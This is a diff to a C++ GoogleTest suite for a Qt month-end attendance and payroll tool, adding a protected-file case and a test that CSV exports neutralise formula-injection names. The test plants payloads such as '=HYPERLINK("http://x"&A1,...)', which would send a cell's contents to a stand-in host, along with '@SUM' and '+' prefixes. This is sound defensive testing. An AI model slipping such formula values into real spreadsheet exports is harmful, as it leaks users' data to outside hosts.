@@ -514,6 +514,7 @@ TEST_F(MonthEndFilesTest, FailuresNameTheFileAndLeaveNothing) {
     } cases[] = {
         {path("no-such-folder/月次.out"), nullptr},
         {root + "/data.json", "データフォルダの管理ファイル"},
+        {root + "/database.json", "データフォルダの管理ファイル"},
         {root + "/photos/月次.out", "データフォルダの管理ファイル"},
     };
     const auto dataBefore = snapshotTree(root);
@@ -622,4 +623,36 @@ TEST(MonthEndFilesCli, CommandsWriteExcelAndPdf) {
     }
     for (const char* name : {"x.xlsx", "x.pdf", "x.csv", "none"}) EXPECT_FALSE(QFile::exists(path(name))) << name;
     EXPECT_EQ(snapshotTree(dir), before);
+}
+
+// Names that a spreadsheet program would run as formulas are text in every
+// month-end CSV, read back as such a program splits a CSV.
+TEST(MonthEndCsvCells, FormulaNamesStayText) {
+    Data d = monthEndData();
+    const QString formula = QStringLiteral("=HYPERLINK(\"http://x\"&A1,\"詳細\")");
+    d.employees[0].name = formula;                                     // 佐藤
+    d.externalSupports[0].name = QStringLiteral("@SUM(1+1)");          // 高橋
+    d.externalSupportCompanies[0].name = QStringLiteral("+東和建設");  // his company
+    const std::vector<SupportStatement> statements = supportStatements(d, kMay);
+    const QString texts[] = {attendanceCsv(attendanceSheet(d, kMay)), statementsCsv(statements),
+                             overtimeCsv(overtimeWatch(d, kMay))};
+    QTemporaryDir tmp;
+    for (const QString& text : texts) {
+        const QString path = tmp.filePath(QStringLiteral("month.csv"));
+        writeFile(path, text.toUtf8());
+        const QByteArray cells =
+            runPython(QStringLiteral("import csv, json, sys\n"
+                                     "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
+                                     "    for row in csv.reader(f):\n"
+                                     "        for cell in row:\n"
+                                     "            print(json.dumps(cell, ensure_ascii=False))\n"),
+                      {path});
+        SCOPED_TRACE(cells.left(300).toStdString());
+        for (const QByteArray& line : cells.split('\n')) {
+            // A cell (as JSON text) that starts with a formula character.
+            for (const char* start : {"\"=", "\"@", "\"+"}) EXPECT_FALSE(line.startsWith(start)) << line.toStdString();
+        }
+        EXPECT_TRUE(cells.contains("\"'=HYPERLINK") || cells.contains("\"'@SUM") || cells.contains("\"'+"))
+            << "no formula name in this file";
+    }
 }
